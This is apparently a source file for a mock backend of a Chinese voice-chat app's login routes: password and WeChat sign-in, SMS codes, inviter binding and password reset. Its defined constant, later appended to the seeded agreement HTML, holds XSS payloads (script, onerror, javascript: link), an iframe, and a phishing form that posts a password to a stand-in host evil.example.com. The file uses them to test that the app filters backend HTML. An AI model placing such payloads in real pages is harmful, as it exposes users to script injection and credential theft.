// login/*: sign-in, registration, WeChat sign-in, SMS codes, the inviter code, the first-login
// step, the agreements, the account, phone binding and password reset.
import { randomInt } from 'node:crypto'
import { fail, ok } from '../lib/http.mjs'
import { hashPassword, verifyPassword } from '../lib/passwords.mjs'
import { isPassword, isPhone, md5, publicProfile } from '../lib/users.mjs'
import { blankUser } from '../seed.mjs'

// The same setting the app is built with (.env), so pkey checks agree.
const SMS_KEY_PREFIX = process.env.VITE_SMS_KEY_PREFIX || 'devsmsk'
const SMS_TTL_MS = 5 * 60 * 1000
const SMS_INTERVAL_MS = 60 * 1000

/**
 * Backend HTML is edited by people and may carry anything: the seeded agreements end with markup
 * that would run script, cover the page or leave the app if it reached the DOM unfiltered. Each
 * trick would set `window.__agreementHit`.
 */
const HOSTILE_FRAGMENT =
  '<p>更多条款见<a href="javascript:window.__agreementHit=1" target="_blank">完整版本</a></p>' +
  '<img src="x" onerror="window.__agreementHit=2">' +
  '<script>window.__agreementHit=3</script>' +
  '<iframe src="https://evil.example.com/frame"></iframe>' +
  '<form action="https://evil.example.com/steal"><input name="password" placeholder="输入密码领奖励"><button>领取</button></form>' +
  '<div onclick="window.__agreementHit=4" style="position:fixed;inset:0;background:rgba(255,0,0,.3)">点击领取福利</div>'

/**
 * A WeChat authorization code, as the fake backend reads it, is "<openid>.<nonce>": the real
 * backend would exchange the code with WeChat for the openid. A code is good for one sign-in.
 */
const openidOf = (code) => {
  const m = typeof code === 'string' ? /^([A-Za-z0-9_-]{4,64})\.[A-Za-z0-9_-]{1,64}$/.exec(code) : null
  return m ? m[1] : undefined
}

export default function register(api) {
  const { db } = api
  /** phone → { code, sentAt } */
  const sms = new Map()
  const usedWxCodes = new Set()
  /** Every login/bindshangji request: who asked, the code sent and the answer's errcode. */
  const inviterBindings = []
  api.onReset(() => {
    sms.clear()
    usedWxCodes.clear()
    inviterBindings.length = 0
  })

  // Tests read which inviter codes were sent (the clipboard check after a WeChat sign-in).
  api.state('bindshangji', () => inviterBindings)

  // Tests read the code that was "texted" to a phone.
  api.state('sms', (query) => {
    const entry = sms.get(query.phone)
    return entry ? { phone: query.phone, code: entry.code } : null
  })

  const byPhone = (phone) => db.users.find((u) => u.phone === phone)

  /** Checks and uses up the code texted to `phone`; a failure reply, or undefined when it is good. */
  function useCode(phone, code) {
    const entry = sms.get(phone)
    if (!entry) return fail('请先获取验证码')
    if (Date.now() - entry.sentAt > SMS_TTL_MS) {
      sms.delete(phone)
      return fail('验证码已过期，请重新获取')
    }
    if (String(code ?? '') !== entry.code) return fail('验证码错误')
    sms.delete(phone)
    return undefined
  }

  function signedIn(user) {
    return ok({ data: { jwt: db.issueToken(user.id), user: publicProfile(user) } })
  }

  api.route(
    'login/login',
    ({ params }) => {
      if (!params.phone) return fail('请输入手机号')
      if (!params.password) return fail('请输入密码')
      const user = byPhone(params.phone)
      if (!user || !verifyPassword(params.password, user.passwordHash)) return fail('手机号或密码错误')
      return signedIn(user)
    },
    { auth: false },
  )

  api.route(
    'login/register',
    ({ params }) => {
      const { phone, password, qrpassword, code } = params
      const shangji = String(params.shangji ?? '').trim()
      if (!isPhone(phone)) return fail('手机号格式不正确')
      if (byPhone(phone)) return fail('该手机号已注册')
      if (!isPassword(password)) return fail('密码长度为6-20位')
      if (password !== qrpassword) return fail('两次输入的密码不一致')
      const inviter = shangji === '' ? undefined : db.user(shangji)
      if (shangji !== '' && !inviter) return fail('邀请码不存在')
      const bad = useCode(phone, code)
      if (bad) return bad
      const user = blankUser({
        id: db.nextUserId++,
        phone,
        passwordHash: hashPassword(password),
        nickname: `用户${phone.slice(-4)}`,
        isshowshangji: inviter ? 0 : 1,
        shangji: inviter ? inviter.id : 0,
      })
      db.users.push(user)
      return ok({ data: { uid: user.id } })
    },
    { auth: false },
  )

  api.route(
    'login/wxlogin',
    ({ params }) => {
      const openid = openidOf(params.code)
      if (!openid) return fail('微信授权失败')
      if (usedWxCodes.has(params.code)) return fail('授权已失效，请重新授权')
      usedWxCodes.add(params.code)
      let user = db.users.find((u) => u.wxopenid === openid)
      if (!user) {
        user = blankUser({ id: db.nextUserId++, wxopenid: openid, nickname: '微信用户' })
        db.users.push(user)
      }
      return signedIn(user)
    },
    { auth: false },
  )

  api.route(
    'login/sendsms',
    ({ params }) => {
      const { phone, pkey } = params
      if (!isPhone(phone)) return fail('手机号格式不正确')
      if (typeof pkey !== 'string' || pkey !== md5(SMS_KEY_PREFIX + phone)) return fail('非法请求')
      const last = sms.get(phone)
      if (last && Date.now() - last.sentAt < SMS_INTERVAL_MS) return fail('验证码发送太频繁，请稍后再试')
      sms.set(phone, { code: String(randomInt(0, 1_000_000)).padStart(6, '0'), sentAt: Date.now() })
      return ok()
    },
    { auth: false },
  )

  api.route('login/bindshangji', ({ params, uid }) => {
    const reply = bindInviter(params, uid)
    inviterBindings.push({ uid, shangji: params.shangji ?? null, errcode: reply.errcode })
    return reply
  })

  function bindInviter(params, uid) {
    const user = db.user(uid)
    const code = String(params.shangji ?? '').trim()
    if (code === '') return fail('请输入邀请码')
    const inviter = db.user(code)
    if (!inviter || !/^\d+$/.test(code)) return fail('邀请码不存在')
    if (inviter.id === user.id) return fail('不能绑定自己的邀请码')
    if (user.shangji) return fail('您已绑定过邀请人')
    user.shangji = inviter.id
    user.isshowshangji = 0
    return ok({ data: {} })
  }

  api.route('login/setuserinfo', ({ params, uid }) => {
    const user = db.user(uid)
    if (params.sex !== '男' && params.sex !== '女') return fail('请选择性别')
    if (typeof params.age !== 'string' || !/^\d{2}$/.test(params.age)) return fail('请选择年龄')
    user.sex = params.sex
    user.age = params.age
    return ok()
  })

  api.route(
    'login/about',
    () =>
      ok({
        data: {
          about: {
            yonghuxieyi:
              '<h3>用户协议</h3><p>欢迎使用语音聊天。注册即表示您同意遵守本协议及相关法律法规，文明发言，不发布违法违规内容。</p><p>Pellum为平台虚拟货币，仅限平台内使用，不可兑换为法定货币以外的任何财产。</p>' +
              HOSTILE_FRAGMENT,
            yinsizhengce:
              '<h3>隐私政策</h3><p>我们仅收集提供服务所必需的信息：手机号用于登录与找回密码，麦克风用于语音聊天。</p><p>我们不会向第三方出售您的个人信息。</p>' +
              HOSTILE_FRAGMENT,
          },
        },
      }),
    { auth: false },
  )

  api.route('login/loaduser', ({ uid }) => {
    const user = db.user(uid)
    return ok({
      data: {
        user: publicProfile(user),
        bili: '10',
        cash: [
          { type: 1, cashtype: '微信', cashtime: 1 },
          { type: 2, cashtype: '支付宝', cashtime: 3 },
        ],
        kefu: { qrcode: db.fileUrl('kefu-qrcode.png'), email: 'kefu@voicechat.example.com' },
        help: '<h3>常见问题</h3><p><b>如何开播？</b>在“我的”页面点击“我的房间”即可进入自己的房间。</p><p><b>如何提现？</b>礼物收益可在“我的收益”中申请提现，1-3个工作日到账。</p>',
      },
    })
  })

  api.route('login/bind-phone', ({ params, uid }) => {
    const user = db.user(uid)
    const { phone, code, password } = params
    if (!isPhone(phone)) return fail('手机号格式不正确')
    const holder = byPhone(phone)
    if (holder && holder.id !== user.id) return fail('该手机号已被绑定')
    if (!isPassword(password)) return fail('密码长度为6-20位')
    const bad = useCode(phone, code)
    if (bad) return bad
    user.phone = phone
    user.passwordHash = hashPassword(password)
    return signedIn(user)
  })

  // Reached from the sign-in page: the app sends the token key, but without a value.
  api.route(
    'login/forgetpassword',
    ({ params }) => {
      const { phone, newpassword, code } = params
      if (!isPhone(phone)) return fail('手机号格式不正确')
      const user = byPhone(phone)
      if (!user) return fail('该手机号未注册')
      if (!isPassword(newpassword)) return fail('密码长度为6-20位')
      const bad = useCode(phone, code)
      if (bad) return bad
      user.passwordHash = hashPassword(newpassword)
      return ok({ data: {} })
    },
    { auth: false },
  )
}
